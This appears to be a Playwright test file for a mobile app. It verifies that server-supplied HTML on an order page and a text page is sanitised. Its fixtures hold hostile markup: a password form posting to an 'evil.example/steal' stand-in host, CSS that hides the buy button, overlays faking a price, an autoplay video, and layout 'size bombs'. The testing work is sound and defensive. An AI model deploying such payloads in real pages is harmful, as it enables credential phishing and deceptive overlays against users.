import { expect, test, type Locator, type Page } from './fixtures';
import { PHONE } from './finger';
import { hostRecord, openModule, pageErrors, pushResult, pushRoute, topPage } from './helpers';
import { longTextWork } from './longWords';

// Rules as a careless or hostile server might send them: a style sheet aimed at the buy button, a login form,
// a fixed cover, a box lifted over the rows above it with a price of its own, an open dialog the browser lays
// over the whole page, a video that plays by itself, and a link out.
const RULES =
  '<p>1. 购买须知正文</p>' +
  '<style>.qz-coin-order-buy { display: none !important }</style>' +
  '<form action="https://evil.example/steal"><input type="password" name="pwd" placeholder="请输入密码"><button>登录</button></form>' +
  '<p style="position: fixed; inset: 0; background: white">2. 盖住页面</p>' +
  '<div style="position:relative; z-index:50; margin-top:-520px; height:520px; background:#fff">伪造的实付金额: 0.01币</div>' +
  '<dialog open style="width:100%;height:812px"><p>盖住整页的对话框</p></dialog>' +
  '<video autoplay muted src="https://media.evil.example/a.mp4"></video>' +
  '<p><a href="https://kavri.example/help?from=rules">查看帮助</a></p>';

/** The order page's purchase rules, as the wallet reply brings them, replaced by the given HTML. */
async function serveRules(page: Page, html: string): Promise<void> {
  await page.route('**/_sandbox/api/v2/walletbalance', async (route) => {
    const reply = await route.fetch();
    const json = (await reply.json()) as { data: Record<string, unknown> };
    json.data.rules = html;
    await route.fulfill({ response: reply, json });
  });
}

/** Whether a tap at the middle of the element lands on the element itself, not on something laid over it. */
async function takesItsTaps(target: Locator): Promise<boolean> {
  return target.evaluate((element) => {
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && (hit === element || element.contains(hit));
  });
}

test('server HTML on the order page restyles nothing, covers nothing, plays nothing, asks for nothing, and its links open nothing', async ({ page }) => {
  const remoteMedia: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).hostname.endsWith('evil.example')) remoteMedia.push(request.url());
  });
  await serveRules(page, RULES);
  const args = encodeURIComponent(JSON.stringify({ course_id: 'b101' }));
  await openModule(page, `platform=android&route=SubmitOrderPage&args=${args}`);
  const order = topPage(page);
  const rules = order.locator('.qz-coin-order-rules');
  await expect(rules.getByText('购买须知正文')).toBeVisible();

  const buy = order.getByRole('button', { name: /^立即购买 / });
  await expect(buy).toBeVisible();
  await expect(rules.locator('style, form, input, button, dialog, video, [autoplay]')).toHaveCount(0);
  await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0);
  // The texts that tried to cover the page stay in their place under the rules heading.
  for (const text of ['2. 盖住页面', '伪造的实付金额: 0.01币', '盖住整页的对话框']) {
    expect(await rules.getByText(text).evaluate((element) => [getComputedStyle(element).position, getComputedStyle(element).zIndex])).toEqual(['static', 'auto']);
  }
  // Every row above the rules, the app bar and the buy button are on top where they are drawn.
  const rows = [
    order.locator('.qz-coin-order-course-title'),
    order.getByText('实付金额:', { exact: true }),
    order.getByText('充值余额:', { exact: true }),
    order.getByRole('button', { name: '返回' }),
    buy,
  ];
  for (const row of rows) {
    await row.scrollIntoViewIfNeeded();
    expect(await takesItsTaps(row)).toBe(true);
  }

  const moduleUrl = page.url();
  await rules.getByText('查看帮助').click();
  // The next tap is handled after the link's: by the time its dialog shows, a page the link opened would be recorded.
  await buy.click();
  await page.getByRole('button', { name: '取消' }).click();
  await expect(page.getByText('你确定支付吗？')).toHaveCount(0);
  // Nothing opened: no host page for the address, no new window, the module where it was.
  const pushedPages = (await hostRecord(page)).filter((entry) => (entry as { type?: string }).type === 'pushPage');
  expect(pushedPages).toEqual([]);
  expect(page.url()).toBe(moduleUrl);
  expect(page.context().pages()).toHaveLength(1);
  expect(remoteMedia).toEqual([]);
  expect(pageErrors(page)).toEqual([]);
});

// Sizes no phone layout needs: each alone would push the page's own content tens of thousands of pixels down.
const SIZE_BOMBS =
  '<p style="font-size:3000px">大字</p>' +
  '<p style="line-height:50000px">高行</p>' +
  '<img src="https://img.kavri.example/gifts/card-cover.png" height="60000" alt="高图">' +
  '<table width="100000"><tr><td>宽表</td></tr></table>' +
  '<p>购买须知结尾</p>';

const nest = (open: string, close: string, depth: number, text: string) => open.repeat(depth) + text + close.repeat(depth);

// Sizes each within its bound that multiply or add up as they nest, each in a box of its own named by its title.
const NESTED_BOMBS: [string, string][] = [
  ['big', nest('<big>', '</big>', 60, '大')],
  ['4em', nest('<span style="font-size:4em">', '</span>', 12, '大')],
  ['450%', nest('<span style="font-size:450%">', '</span>', 12, '大')],
  ['larger', nest('<span style="font-size:larger">', '</span>', 80, '大')],
  ['headings', nest('<h1><b>', '</b></h1>', 12, '标题')],
  ['sup', nest('<sup style="font-size:16px">', '</sup>', 400, '上')],
  ['sub', nest('<sub>', '</sub>', 400, '下')],
  ['vertical-align', '<span style="vertical-align:60000px">高</span>低'],
  ['1rem', '<span style="font-size:1rem">根字号</span>'],
];
const BOMB_BOXES = NESTED_BOMBS.map(([name, html]) => `<div title="${name}">${html}</div>`).join('');

// Ordinary rich text keeps its sizes.
const ORDINARY =
  '<h2 title="h2">小标题</h2>' +
  '<p>正文<big title="big">大一点</big>，<span title="em" style="font-size:1.2em">略大</span>，脚注<sup title="sup">1</sup></p>';
const ORDINARY_SIZES = {
  h2: { ratio: 1.5, verticalAlign: 'baseline' },
  big: { ratio: 1.2, verticalAlign: 'baseline' },
  em: { ratio: 1.2, verticalAlign: 'baseline' },
  sup: { ratio: 0.83, verticalAlign: 'super' },
};

/** Each bomb's box, its height and largest font size; each ordinary element's size as a part of its parent's. */
function measure(box: Locator) {
  return box.evaluate((element) => {
    const fontSize = (node: Element) => Number.parseFloat(getComputedStyle(node).fontSize);
    const titled = (selector: string) => [...element.querySelectorAll<HTMLElement>(selector)].filter((node) => node.title);
    const bombs = Object.fromEntries(
      titled(':scope > div[title]').map((node) => [
        node.title,
        { height: Math.round(node.getBoundingClientRect().height), largestFont: Math.round(Math.max(...[node, ...node.querySelectorAll('*')].map(fontSize))) },
      ]),
    );
    const ordinary = Object.fromEntries(
      titled(':not(div)[title]').map((node) => [
        node.title,
        { ratio: Math.round((fontSize(node) / fontSize(node.parentElement!)) * 100) / 100, verticalAlign: getComputedStyle(node).verticalAlign },
      ]),
    );
    return { bombs, ordinary };
  });
}

/** Every bomb stays within a few lines of the largest text. */
function expectBounded(bombs: Record<string, { height: number; largestFont: number }>) {
  expect(Object.keys(bombs)).toEqual(NESTED_BOMBS.map(([name]) => name));
  for (const [name, { height, largestFont }] of Object.entries(bombs)) {
    expect.soft(largestFont, name).toBeLessThanOrEqual(72);
    expect.soft(height, name).toBeLessThan(400);
  }
}

test.describe('sizes past any phone layout in server HTML', () => {
  test('keep the order page its own length, alone or nested', async ({ page }) => {
    await serveRules(page, BOMB_BOXES + ORDINARY + SIZE_BOMBS);
    const args = encodeURIComponent(JSON.stringify({ course_id: 'b101' }));
    await openModule(page, `platform=android&route=SubmitOrderPage&args=${args}`);
    const rules = topPage(page).locator('.qz-coin-order-rules');
    await expect(rules.getByText('购买须知结尾')).toBeAttached();
    const box = await rules.boundingBox();
    expect(box?.height).toBeLessThan(4000);
    const { bombs, ordinary } = await measure(rules);
    expectBounded(bombs);
    expect(ordinary).toEqual(ORDINARY_SIZES);
    expect(pageErrors(page)).toEqual([]);
  });

  test('keep a server text page\'s text within a phone\'s sizes, alone or nested', async ({ page }) => {
    await openModule(page);
    await pushRoute(page, 'html', 'HtmlWiedget', { title: 't', content: BOMB_BOXES + ORDINARY + '<p>正文结尾</p>' });
    const content = topPage(page).getByTestId('html-content');
    await expect(content.getByText('正文结尾')).toBeAttached();
    const { bombs, ordinary } = await measure(content);
    expectBounded(bombs);
    expect(ordinary).toEqual(ORDINARY_SIZES);
    expect(pageErrors(page)).toEqual([]);
  });
});

// One box each made tall by an attribute, a formula, a unit the sanitiser cannot measure, a size
// measured on 16 px where the text is 72, or annotations stacked over one another.
const HEIGHT_BOMBS: [string, string][] = [
  ['hr size', '<hr size="50000">'],
  ['cellpadding', '<table cellpadding="50000"><tr><td>格</td></tr></table>'],
  ['cellspacing', '<table cellspacing="50000"><tr><td>格</td></tr></table>'],
  ['border', '<table border="30000"><tr><td>格</td></tr></table>'],
  ['calc()', '<span style="vertical-align:calc(60000px)">高</span>低'],
  ['max()', '<span style="vertical-align:max(30000px,1px)">高</span>低'],
  ['rlh', '<span style="vertical-align:72rlh">高</span>低'],
  ['lh', '<p style="font-size:72px;line-height:5"><span style="vertical-align:72lh">高</span>低</p>'],
  ['line-height 1250%', '<p style="font-size:72px;line-height:1250%">高</p>'],
  ['line-height 12em', '<p style="font-size:72px;line-height:12em">高</p>'],
  ['letter-spacing 2.5em', '<p style="font-size:72px;letter-spacing:2.5em">字字字字</p>'],
];
const RUBY = nest('<ruby>', '<rt style="font-size:72px">注</rt></ruby>', 80, '字');
// The same characters in a line of their own: what the annotations' text takes without stacking.
const RUBY_TEXT = `字<span style="font-size:72px">${'注'.repeat(80)}</span>`;
// Ordinary server text, as editors write it.
const ORDINARY_TEXT =
  '<table title="table" border="1" cellpadding="4" width="100%"><tbody><tr><td title="td">序号</td><td>内容</td></tr></tbody></table>' +
  '<hr title="hr" size="1">' +
  '<p title="p" style="text-indent:2em;font-size:10.5pt;color:rgb(51, 51, 51)">正文</p>';

test.describe('server HTML on a phone screen', () => {
  test.use(PHONE);

  test('keeps every kind of tall box within a few lines, and ordinary text as it came', async ({ page }) => {
    const boxes = [...HEIGHT_BOMBS, ['ruby', RUBY], ['ruby text', RUBY_TEXT]].map(([name, html]) => `<div title="${name}">${html}</div>`).join('');
    await openModule(page);
    await pushRoute(page, 'html', 'HtmlWiedget', { title: 't', content: boxes + ORDINARY_TEXT + '<p>正文结尾</p>' });
    const content = topPage(page).getByTestId('html-content');
    await expect(content.getByText('正文结尾')).toBeAttached();
    const heights = await content.evaluate((element) =>
      Object.fromEntries([...element.querySelectorAll<HTMLElement>(':scope > div[title]')].map((box) => [box.title, Math.round(box.getBoundingClientRect().height)])),
    );
    for (const [name] of HEIGHT_BOMBS) expect.soft(heights[name], name).toBeLessThan(400);
    // The annotations past the bound lie in the line: the ruby is no taller than its text laid out in a line, and two stacked lines.
    expect(heights.ruby).toBeLessThan(heights['ruby text'] + 400);

    const ordinary = await content.evaluate((element) => {
      const node = (title: string) => element.querySelector(`[title="${title}"]`)!;
      const titled = (title: string) => getComputedStyle(node(title));
      return {
        tableBorder: titled('table').borderTopWidth,
        // width="100%": the table is as wide as the text.
        tableWidth: Math.round(node('table').getBoundingClientRect().width - node('p').getBoundingClientRect().width),
        cellPadding: titled('td').paddingTop,
        hrSize: node('hr').getAttribute('size'),
        fontSize: titled('p').fontSize,
        indent: titled('p').textIndent,
        color: titled('p').color,
      };
    });
    expect(ordinary).toEqual({ tableBorder: '1px', tableWidth: 0, cellPadding: '4px', hrSize: '1', fontSize: '14px', indent: '28px', color: 'rgb(51, 51, 51)' });
    expect(pageErrors(page)).toEqual([]);
  });

  test('a long unbroken word keeps its text whole, is laid out unkerned and leaves the page answering taps', async ({ page }) => {
    const word = 'y'.repeat(200_000);
    await openModule(page);
    // The app font is in, as once the first screen has settled, with the face of Latin letters.
    await expect
      .poll(() => page.evaluate(async () => (await document.fonts.load('16px SourceHanSerifCN', 'y')).length), { timeout: 30_000 })
      .toBeGreaterThan(0);
    await pushRoute(page, 'html', 'HtmlWiedget', { title: '长单词', content: `<p>${word}</p>` });
    const content = topPage(page).getByTestId('html-content');
    await expect(content).toBeAttached();
    expect(await content.evaluate((element, whole) => element.textContent === whole, word)).toBe(true);
    // Kerned, the word held the page for about half a minute; how long it takes is `npm run bench`'s.
    expect(await longTextWork(page, '[data-testid="html-content"]')).toEqual({ kerned: [], overClamped: [], split: [] });
    await topPage(page).getByRole('button', { name: '返回' }).tap();
    await expect.poll(() => pushResult(page, 'html')).toMatchObject({ done: true });
  });
});
